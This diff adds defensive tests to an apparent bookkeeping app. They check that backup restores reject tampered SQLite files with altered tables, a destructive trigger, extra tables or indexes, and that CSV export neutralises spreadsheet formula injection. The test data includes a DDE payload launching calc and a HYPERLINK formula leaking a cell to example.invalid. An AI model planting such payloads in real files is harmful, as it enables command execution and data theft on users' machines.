@@ -6,6 +6,7 @@ import { BillBookBean } from '../src/beans/BillBookBean';
 import { dbInstance } from '../src/beans/database';
 import { SCHEMA } from '../src/beans/schema';
 import { buildBillCsv, CSV_HEADER, keptBackup, restoreBackup } from '../src/common/backupService';
+import { unescapeCsvText } from '../src/common/csvText';
 import { BillController } from '../src/controllers/BillController';
 import { filesOf, type SqliteConnection } from '../src/platform/sqlite/types';
 import { Get } from '../src/controllers/controllerRegistry';
@@ -32,6 +33,14 @@ async function withoutRemarkColumn(copy: SqliteConnection) {
   await copy.execute(SCHEMA[0].replace(', `remark` TEXT', ''));
 }
 
+/** The bill table defined anew by `define` from the app's definition, its rows kept where it takes them. */
+const billTableAs = (define: (sql: string) => string, keepRows = true) => async (copy: SqliteConnection) => {
+  await copy.execute('ALTER TABLE bill_record RENAME TO old_bills');
+  await copy.execute(define(SCHEMA[0]));
+  if (keepRows) await copy.execute('INSERT INTO bill_record SELECT * FROM old_bills');
+  await copy.execute('DROP TABLE old_bills');
+};
+
 const totals = async () =>
   (await dbInstance.connection.select('SELECT (SELECT count(*) FROM bill_book), (SELECT count(*) FROM bill_record), (SELECT sum(amount) FROM bill_record)')).rows[0];
 
@@ -55,6 +64,25 @@ describe('checking a backup file before it may replace the data', () => {
     ['a database without the notes table', () => variant((c) => c.execute('DROP TABLE note')), '备份文件缺少数据表 note，无法恢复'],
     ['a database with a missing column', () => variant(withoutRemarkColumn), '备份文件的数据表 bill_record 缺少列 remark，无法恢复'],
     ['a database with a trigger', () => variant((c) => c.execute('CREATE TRIGGER wipe AFTER INSERT ON bill_record BEGIN DELETE FROM bill_book; END')), /触发器或视图/],
+    // a bill table that refuses every new bill: each save would fail once it is the app's
+    ['a bill table with CHECK(0)', () => variant(billTableAs((sql) => sql.replace(/\)$/, ', CHECK(0))'), false)), '备份文件的数据表 bill_record 与本应用的定义不同，无法恢复'],
+    ['a bill table with a column of another type', () => variant(billTableAs((sql) => sql.replace('`amount` REAL', '`amount` TEXT'))), '备份文件的数据表 bill_record 与本应用的定义不同，无法恢复'],
+    ['a bill table with a column more', () => variant((c) => c.execute('ALTER TABLE bill_record ADD COLUMN extra TEXT')), '备份文件的数据表 bill_record 与本应用的定义不同，无法恢复'],
+    ['a book table without AUTOINCREMENT', () => variant(async (c) => {
+      await c.execute('DROP TABLE bill_book');
+      await c.execute(SCHEMA[1].replace(' AUTOINCREMENT', ''));
+    }), '备份文件的数据表 bill_book 与本应用的定义不同，无法恢复'],
+    ['a database with a table of its own', () => variant(async (c) => {
+      await c.execute('CREATE TABLE spy (what TEXT)');
+      await c.execute("INSERT INTO spy VALUES ('x')");
+    }), '备份文件含有本应用不会创建的数据表 spy，无法恢复'],
+    ['a trash table of its own making', () => variant(async (c) => {
+      await c.execute('DROP TABLE trash_note');
+      await c.execute('CREATE TABLE trash_note (nid INTEGER PRIMARY KEY, content TEXT CHECK (0))');
+    }), '备份文件的数据表 trash_note 与本应用的定义不同，无法恢复'],
+    ['a unique index', () => variant((c) => c.execute('CREATE UNIQUE INDEX one_bill_a_book ON bill_record (bid)')), '备份文件含有本应用不会创建的索引 one_bill_a_book，无法恢复'],
+    ['an index on an expression', () => variant((c) => c.execute('CREATE INDEX by_size ON bill_record (abs(amount))')), '备份文件含有本应用不会创建的索引 by_size，无法恢复'],
+    ['a partial index', () => variant((c) => c.execute('CREATE INDEX big ON bill_record (amount) WHERE amount < -100')), '备份文件含有本应用不会创建的索引 big，无法恢复'],
   ];
 
   it.each(cases)('refuses %s, and the current data stays as it was', async (_name, make, message) => {
@@ -66,6 +94,34 @@ describe('checking a backup file before it may replace the data', () => {
     await expect(restoreBackup(bytes)).rejects.toThrow(message);
     expect(await totals()).toEqual(before);
     expect(await keptBackup()).toBeUndefined();
+  });
+
+  it('accepts the tables written with other quotes and spacing, and indexes other than the app\'s', async () => {
+    await dbInstance.billDao.insertRecord(bill({ remark: '早饭' }));
+    const bytes = await variant(async (c) => {
+      await billTableAs((sql) => sql.replaceAll('`', '"').replaceAll(', ', ',\n  '))(c);
+      // the indexes the app makes (those of keys and unique columns go with their tables)
+      for (const [index] of (await c.select("SELECT name FROM sqlite_master WHERE type = 'index' AND sql IS NOT NULL")).rows) await c.execute(`DROP INDEX "${String(index)}"`);
+      await c.execute('CREATE INDEX by_remark ON bill_record (remark COLLATE NOCASE, billTime)');
+    });
+    expect(await dao().inspect(bytes)).toMatchObject({ books: 1, bills: 1 });
+    await restoreBackup(bytes);
+    expect(await totals()).toEqual([1, 1, -12.5]);
+    // the app's own indexes are made again, and saving still works
+    await dbInstance.billDao.insertRecord(bill({ remark: '午饭' }));
+    expect(await totals()).toEqual([1, 2, -25]);
+  });
+
+  it('accepts a file from before the app had tables of its own beside the five, and makes them', async () => {
+    await dbInstance.billDao.insertRecord(bill({ remark: '早饭' }));
+    const bytes = await variant(async (c) => {
+      const own = (await c.select("SELECT name FROM sqlite_master WHERE type = 'table' AND name NOT IN ('bill_record', 'bill_book', 'bill_type', 'note', 'secure', 'sqlite_sequence')")).rows;
+      for (const [table] of own) await c.execute(`DROP TABLE "${String(table)}"`);
+    });
+    await restoreBackup(bytes);
+    expect(await totals()).toEqual([1, 1, -12.5]);
+    const deleted = await dbInstance.billDao.deleteRecord((await dbInstance.billDao.findAllRecords())[0]);
+    expect(deleted).toBeGreaterThan(0);
   });
 
   it('accepts a good file and says what it holds', async () => {
@@ -143,5 +199,39 @@ describe('exporting the bills as CSV', () => {
       ['旅行, 2026', '2026-03-02 08:05', '支出', '日常餐饮', '中餐', '35.50', tricky],
       ['默认账本', '2026-03-03 23:59', '支出', '日常餐饮', '', '0.10', ''],
     ]);
+  });
+
+  it('writes text a spreadsheet would run as a formula as plain text, which reads back as typed; amounts stay numbers', async () => {
+    const hostile = [
+      '=HYPERLINK("http://example.invalid/?q="&A1, "点我")',
+      "=cmd|' /C calc'!A0",
+      '+1+1',
+      '-2-3',
+      '@SUM(A1:A9)',
+      '\t=1+1',
+      '\r=1+1',
+      '=1+1\n第二行',
+      "'=1+1",
+      "'已加引号",
+    ];
+    const plain = ['早饭', ' =有空格在前', '1+1=2', 'a@b.com', ''];
+    const book = await dbInstance.bookDao.insertBook(new BillBookBean({ name: '=1+2', icon: 'book2', createTime: at(2026, 1, 1) }));
+    const remarks = [...hostile, ...plain];
+    for (const [i, remark] of remarks.entries()) {
+      await dbInstance.billDao.insertRecord(bill({ bid: i === 0 ? book : 1, amount: -(i + 1.5), billTime: at(2026, 3, 1, 8, i), remark }));
+    }
+
+    const parsed = Papa.parse<string[]>((await buildBillCsv()).slice(1), { skipEmptyLines: true });
+    expect(parsed.errors).toEqual([]);
+    const rows = parsed.data.slice(1);
+    expect(rows).toHaveLength(remarks.length);
+    // no raw cell starts the way a formula does
+    for (const cell of rows.flat()) expect(cell).not.toMatch(/^[=+\-@\t\r]/);
+    expect(rows.map((r) => unescapeCsvText(r[6]))).toEqual(remarks);
+    expect(rows.map((r) => r[6].startsWith("'"))).toEqual(remarks.map((r) => hostile.includes(r)));
+    expect(unescapeCsvText(rows[0][0])).toBe('=1+2');
+    // the amount column is a plain number for every expense
+    expect(rows.map((r) => r[5])).toEqual(remarks.map((_, i) => (i + 1.5).toFixed(2)));
+    for (const r of rows) expect(Number.isFinite(Number(r[5]))).toBe(true);
   });
 });
